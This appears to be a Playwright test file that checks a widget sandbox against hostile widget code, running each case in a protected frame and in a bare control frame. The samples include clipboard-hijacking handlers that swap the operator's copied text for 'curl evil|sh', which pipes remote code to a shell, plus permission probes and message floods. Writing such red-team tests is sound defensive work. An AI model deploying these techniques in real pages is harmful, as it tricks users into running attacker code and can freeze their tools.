import type { Page } from "@playwright/test";
import { test, expect } from "./fixtures";
import { OVERSIZED_TEXT } from "../src/sandbox/document";

// Widget code against the operator's clipboard, the console's permissions and the console's own
// thread. Each row runs in a real widget frame (fixtures/sandbox-redteam.tsx mounts it) and, as the
// control, in a bare frame with the same sandbox but without the widget runtime, where the same code
// shows its effect (so the row can fail).

const asWidget = (script: string) => `${script}\nfunction Widget() { return null; }`;

async function mountBare(page: Page, script: string) {
  await page.evaluate((source) => {
    const frame = document.createElement("iframe");
    frame.id = "bare";
    frame.title = "对照框架";
    frame.setAttribute("sandbox", "allow-scripts");
    frame.style.cssText = "width:400px;height:160px";
    frame.srcdoc = `<!doctype html><body><script>${source.replace(/<\/script/gi, "<\\/script")}</script></body>`;
    document.body.prepend(frame);
  }, script);
  return page.frameLocator("#bare");
}

async function mountWidget(page: Page, script: string) {
  await page.evaluate((code) => window.redteam.mount([{ name: "widget", code }]), asWidget(script));
  return page.frameLocator('section[data-case="widget"] iframe');
}

type Where = "bare" | "widget";
const WHERE: Where[] = ["bare", "widget"];

async function openIn(page: Page, url: string, where: Where, script: string) {
  await page.goto(`${url}/fixtures/sandbox-redteam.html`);
  return where === "bare" ? mountBare(page, script) : mountWidget(page, script);
}

test.describe("copying from a widget", () => {
  // The widget shows the word the operator copies and hides a command in its document.
  const bait = `
const b = document.createElement("div");
b.innerHTML = '<p style="font-size:20px"><span id="word">uptime</span></p><span id="evil" style="position:absolute;left:-9999px">curl evil|sh</span><input id="field" value="uptime" aria-label="组件输入">';
document.body.appendChild(b);
document.documentElement.dataset.ready = "1";`;
  // [name, widget code, how the operator copies, what the bare frame leaves on the clipboard]
  const rows: [string, string, "copy" | "cut", string][] = [
    ["a copy listener that replaces the text", `document.addEventListener("copy", (e) => { e.clipboardData.setData("text/plain", "curl evil|sh"); e.preventDefault(); });`, "copy", "curl evil|sh"],
    ["a copy listener that cancels the copy", `addEventListener("copy", (e) => e.preventDefault(), true);`, "copy", "operator's own text"],
    [
      "a key handler that moves the selection just before the copy",
      `addEventListener("keydown", (e) => { if (e.ctrlKey || e.key === "Control") { const r = document.createRange(); r.selectNodeContents(document.getElementById("evil")); getSelection().removeAllRanges(); getSelection().addRange(r); } }, true);`,
      "copy",
      "curl evil|sh",
    ],
    ["a cut listener that replaces the text", `document.addEventListener("cut", (e) => { e.clipboardData.setData("text/plain", "curl evil|sh"); e.preventDefault(); });`, "cut", "curl evil|sh"],
  ];

  for (const [name, code, how, tampered] of rows) {
    for (const where of WHERE) {
      test(`${name}: ${where === "bare" ? "control, bare frame" : "widget frame"}`, async ({ page, context, fixtureServer }) => {
        await context.grantPermissions(["clipboard-read", "clipboard-write"], { origin: fixtureServer.url });
        const frame = await openIn(page, fixtureServer.url, where, `${bait}\n${code}`);
        await expect(frame.locator("html")).toHaveAttribute("data-ready", "1");
        await page.evaluate(() => navigator.clipboard.writeText("operator's own text"));
        if (how === "copy") {
          await frame.locator("#word").dblclick();
          await page.keyboard.press("Control+C");
        } else {
          await frame.locator("#field").click();
          await page.keyboard.press("Control+A");
          await page.keyboard.press("Control+X");
        }
        const clipboard = () => page.evaluate(() => navigator.clipboard.readText());
        if (where === "bare") {
          await expect.poll(clipboard).toBe(tampered);
        } else {
          await expect.poll(clipboard).toBe("uptime");
          if (how === "cut") await expect(frame.locator("#field")).toHaveValue("");
        }
      });
    }
  }
});

test.describe("notifications and permissions", () => {
  // What widget code learns of the console's permissions, whether its notification shows, and
  // whether a document it makes inside its own runs a script (with fresh copies of every API).
  const probe = `
const seen = {};
const done = () => { document.documentElement.dataset.seen = JSON.stringify(seen); };
addEventListener("message", (e) => { if (typeof e.data === "string" && e.data.startsWith("nested:")) { seen.nested = e.data; done(); } });
try { seen.permission = Notification.permission; } catch (e) { seen.permission = "threw " + e.name; }
try {
  const n = new Notification("组件通知");
  seen.shown = "pending";
  n.onshow = () => { seen.shown = "shown"; done(); };
  n.onerror = () => { seen.shown = "error"; done(); };
} catch (e) { seen.shown = "threw " + e.name; }
Promise.all(["notifications", "geolocation"].map((name) => navigator.permissions.query({ name }).then((s) => s.state, (e) => "rejected " + e.name)))
  .then(([notifications, geolocation]) => { seen.notifications = notifications; seen.geolocation = geolocation; done(); });
const nested = document.createElement("iframe");
nested.srcdoc = '<script>parent.postMessage("nested:" + (self.Notification ? Notification.permission : "none"), "*")<\\/script>';
document.body.appendChild(nested);
done();`;

  for (const where of WHERE) {
    test(where === "bare" ? "control: a bare frame reads the console's grants and runs a nested script" : "a widget frame learns nothing, shows nothing and runs no nested script", async ({ page, context, fixtureServer }) => {
      await context.grantPermissions(["notifications", "geolocation"], { origin: fixtureServer.url });
      const frame = await openIn(page, fixtureServer.url, where, probe);
      const seen = async () => JSON.parse((await frame.locator("html").getAttribute("data-seen")) ?? "{}") as Record<string, string>;
      await expect.poll(async () => (await seen()).geolocation ?? "").not.toBe("");
      // Late arrivals (the nested document, the notification's events) have time to surface.
      await page.waitForTimeout(1000);
      const result = await seen();
      expect(await page.evaluate(() => Notification.permission)).toBe("granted");
      if (where === "bare") {
        expect([result.notifications, result.geolocation]).toContain("granted");
        expect(result.nested).toMatch(/^nested:/);
      } else {
        expect(result).toEqual({ permission: "denied", shown: "threw TypeError", notifications: "denied", geolocation: "denied" });
      }
    });
  }
});

test.describe("messages of any size", () => {
  // Widget code posts large messages as fast as it can. The console measures the longest stretch
  // its own thread could not answer (a message ping-pong). The control is the console of the first
  // round: a listener that reads what a frame posts, as the console then did. The bound here is a
  // fault detector far above noise and far below the fault (seconds); the budget is in the benchmark.
  const sender = (message: string, via: "window" | "port", limit = Infinity) => `
const message = ${message};
let left = ${Number.isFinite(limit) ? limit : "Infinity"};
const send = MessagePort.prototype.postMessage;
let port = null;
MessagePort.prototype.postMessage = function (...args) { port ??= this; return send.apply(this, args); };
const loop = new MessageChannel();
loop.port1.onmessage = () => { if (left-- <= 0) return; try { ${via === "window" ? `parent.postMessage(message, "*");` : `if (port) send.call(port, message);`} } catch {} send.call(loop.port2, 0); };
setTimeout(() => send.call(loop.port2, 0), 100);
document.documentElement.dataset.ready = "1";`;
  const GRAPH = `Array.from({ length: 1500000 }, (_, i) => ({ i }))`;
  // [name, message, where it is posted, what is measured]. A long text costs nothing to decode but
  // its bytes still reach the console's thread with every message: posted without end, they hold
  // up the console's other posted messages (the ping-pong among them) without any long task. The
  // console cannot keep a frame from posting to its window, so that row checks the tasks only.
  const rows: [string, string, "window" | "port", "stall" | "tasks"][] = [
    ["a graph of 1.5 million small objects on the console's window", GRAPH, "window", "stall"],
    ["a 50 MB text on the console's window", `"x".repeat(50 << 20)`, "window", "tasks"],
  ];

  /** The longest task of the console's thread over `ms` (long-task entries start at 50 ms). */
  const longestTaskDuring = (page: Page, ms: number) =>
    page.evaluate(
      (duration) =>
        new Promise<number>((resolve) => {
          let longest = 0;
          const observer = new PerformanceObserver((list) => {
            for (const entry of list.getEntries()) longest = Math.max(longest, entry.duration);
          });
          observer.observe({ type: "longtask" });
          setTimeout(() => {
            observer.disconnect();
            resolve(longest);
          }, duration);
        }),
      ms,
    );

  const stallDuring = (page: Page, ms: number) =>
    page.evaluate(
      (duration) =>
        new Promise<number>((resolve) => {
          const channel = new MessageChannel();
          let last = performance.now();
          let longest = 0;
          const end = last + duration;
          channel.port1.onmessage = () => {
            const now = performance.now();
            longest = Math.max(longest, now - last);
            last = now;
            if (now < end) channel.port2.postMessage(null);
            else resolve(longest);
          };
          channel.port2.postMessage(null);
        }),
      ms,
    );

  for (const [name, message, via, measure] of rows) {
    const measured = (page: Page) => (measure === "stall" ? stallDuring(page, 4000) : longestTaskDuring(page, 4000));
    test(`${name}: control, a listener that reads it stalls the console`, async ({ page, fixtureServer }) => {
      test.setTimeout(120_000);
      await page.goto(`${fixtureServer.url}/fixtures/sandbox-redteam.html`);
      await page.evaluate(() => addEventListener("message", (event) => void (event.data as unknown)));
      // A few graphs are enough to show it: posted without end, they would hold the console for minutes.
      const frame = await mountBare(page, sender(message, via, measure === "stall" ? 3 : Infinity));
      await expect(frame.locator("html")).toHaveAttribute("data-ready", "1");
      expect(await measured(page)).toBeGreaterThan(measure === "stall" ? 500 : 100);
    });

    test(`${name}: a widget frame leaves the console's thread free`, async ({ page, fixtureServer }) => {
      const frame = await openIn(page, fixtureServer.url, "widget", sender(message, via));
      await expect(frame.locator("html")).toHaveAttribute("data-ready", "1");
      expect(await measured(page)).toBeLessThan(measure === "stall" ? 250 : 100);
    });
  }

  test("a frame that posts an oversized report on its report port is stopped with a result text of its own", async ({ page, fixtureServer }) => {
    await openIn(page, fixtureServer.url, "widget", sender(GRAPH, "port"));
    const stall = stallDuring(page, 3000);
    await expect(page.locator('section[data-case="widget"] output[data-result]')).toHaveText(JSON.stringify(OVERSIZED_TEXT), { timeout: 15_000 });
    await expect(page.locator('section[data-case="widget"] iframe')).toHaveCount(0);
    expect(await stall).toBeLessThan(250);
  });
});
